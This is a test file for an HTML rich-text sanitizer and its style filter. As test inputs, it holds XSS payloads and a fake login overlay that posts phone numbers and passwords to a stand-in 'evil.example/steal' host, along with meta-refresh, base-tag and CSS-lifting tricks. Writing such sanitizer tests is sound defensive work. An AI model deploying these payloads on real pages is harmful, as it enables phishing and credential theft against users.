// @vitest-environment jsdom
import { describe, it, expect } from 'vitest';
import { formatRichText, safeStyle } from './formatRichText';

describe('formatRichText', () => {
  // One input mixes an inline handler, a failing image, a script element and a script link, so a
  // single pass has to deal with them together.
  it('removes scripts and handlers, then fits the images', () => {
    const out = formatRichText(
      '<p onclick="x()">hi</p><img src="x" onerror="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)">l</a>',
    );
    expect(out).not.toMatch(/onerror|onclick|<script|javascript:/i);
    // The exact text also fixes the order of the result: style comes first, then the kept src,
    // then the added empty alt.
    expect(out).toContain('<img style="max-width:100%;display:block;" src="x" alt="" />');
  });
  it('marks a picture without a text alternative decorative and keeps one that has it', () => {
    // toBe compares the whole output, so the second picture's own alt must neither be emptied nor
    // doubled.
    expect(formatRichText('<img src="a.png"><img src="b.png" alt="茶园">')).toBe(
      '<img style="max-width:100%;display:block;" src="a.png" alt="" /><img style="max-width:100%;display:block;" src="b.png" alt="茶园" />',
    );
  });
  it('keeps an existing image style behind the fitting rules', () => {
    // The fitting rules stand first and the author's width follows them, in one style attribute.
    expect(formatRichText('<img src="a.png" style="width:20px">')).toContain(
      'style="max-width:100%;display:block;width:20px"',
    );
  });
});

describe('the rich-text profile', () => {
  // A description that covers the page with a fake login form sending to another address.
  const overlay =
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="https://evil.example/steal" method="post">' +
    '<input name="phone"><input type="password" name="pwd"><button>登录</button><select><option>1</option></select><textarea></textarea></form></div>';

  // Each row pairs hostile markup with a pattern of what may not survive. Several patterns include
  // the foreign host, so dropping a tag but leaking its address would still fail.
  it.each([
    [
      'a covering form',
      overlay,
      /<form|<input|<button|<select|<textarea|position|z-index|inset|evil\.example/i,
    ],
    [
      'document-level tags',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/x.css"><style>body{display:none}</style><p>x</p>',
      /<base|<meta|<link|<style|evil\.example/i,
    ],
    [
      'frames and plugins',
      '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x"><svg><a href="x"></a></svg>',
      /<iframe|<object|<embed|<svg/i,
    ],
    [
      'lifting styles',
      '<p style="transform:translate(0,-500px);top:0;left:0;margin-top:-900px;float:left;background:url(https://evil.example/t.png)">x</p>',
      /transform|top:|left:|margin-top|url\(/i,
    ],
  ])('drops %s', (_label, html, banned) => {
    // This checks absence alone; harmless text such as the 'x' in a paragraph may remain.
    expect(formatRichText(html)).not.toMatch(banned);
  });

  // The counterpart to the table above: a profile that stripped everything would pass those rows
  // but fail here.
  it('keeps text, formatting, pictures from other hosts, links, tables and video', () => {
    const out = formatRichText(
      '<h3>标题</h3><p style="color:red;text-align:center;font-size:16px">正文<b>粗</b><i>斜</i></p>' +
        '<a href="https://example.com/a">链接</a><table><tr><td colspan="2">格</td></tr></table>' +
        '<img src="https://img.example/p.png" alt="图"><video src="https://cdn.example/v.mp4" controls></video>',
    );
    expect(out).toContain('<h3>标题</h3>');
    expect(out).toContain('style="color:red;text-align:center;font-size:16px"');
    expect(out).toContain('<b>粗</b><i>斜</i>');
    expect(out).toContain('href="https://example.com/a"');
    // The input link has no rel, so the value must have been added during formatting.
    expect(out).toContain('rel="noopener noreferrer"');
    expect(out).toContain('<td colspan="2">格</td>');
    expect(out).toContain('src="https://img.example/p.png"');
    // A bare controls attribute is written back as controls="".
    expect(out).toContain('<video src="https://cdn.example/v.mp4" controls="">');
  });
});

describe('style declarations of rich text', () => {
  it.each([
    // Boxes placed with lengths that are negative however they are written, or unknown here.
    ['margin-top:-.9e3px', ''],
    ['margin-top:-900px', ''],
    ['margin:0 0 0 -1e3px', ''],
    ['margin-top:1e3px', ''],
    ['margin-top:calc(0px - (100vh))', ''],
    ['margin:var(--lift)', ''],
    ['margin-top:env(safe-area-inset-top, -900px)', ''],
    ['padding-top:max(0px, 10px)', ''],
    ['width:calc(100vw + 900px)', ''],
    ['text-indent:-9999px', ''],
    ['letter-spacing:-40px', ''],
    ['vertical-align:-900px', ''],
    ['margin:1px 2px 3px 4px 5px', ''],
    // Values the browser could read past their end, or that load something.
    ['font-family:"a;margin-top:-900px"', ''],
    ["color:red'", ''],
    ['color:/**/red', ''],
    ['background-color:image-set("x.png" 1x)', ''],
    // What editors write keeps its look.
    ['margin:10px auto;padding:0 15px', 'margin:10px auto;padding:0 15px'],
    ['margin-top:.5em;padding-left:2EM', 'margin-top:.5em;padding-left:2EM'],
    ['text-indent:2em;letter-spacing:1px', 'text-indent:2em;letter-spacing:1px'],
    ['width:100%;max-width:none;height:auto', 'width:100%;max-width:none;height:auto'],
    ['vertical-align:middle', 'vertical-align:middle'],
    [
      'color:rgba(0, 0, 0, .5);border:1px solid rgb(238,238,238)',
      'color:rgba(0, 0, 0, .5);border:1px solid rgb(238,238,238)',
    ],
    [
      'font-family:"Microsoft YaHei", 微软雅黑, sans-serif',
      'font-family:"Microsoft YaHei", 微软雅黑, sans-serif',
    ],
  ])('%s keeps "%s"', (style, kept) => {
    expect(safeStyle(style)).toBe(kept);
  });
});
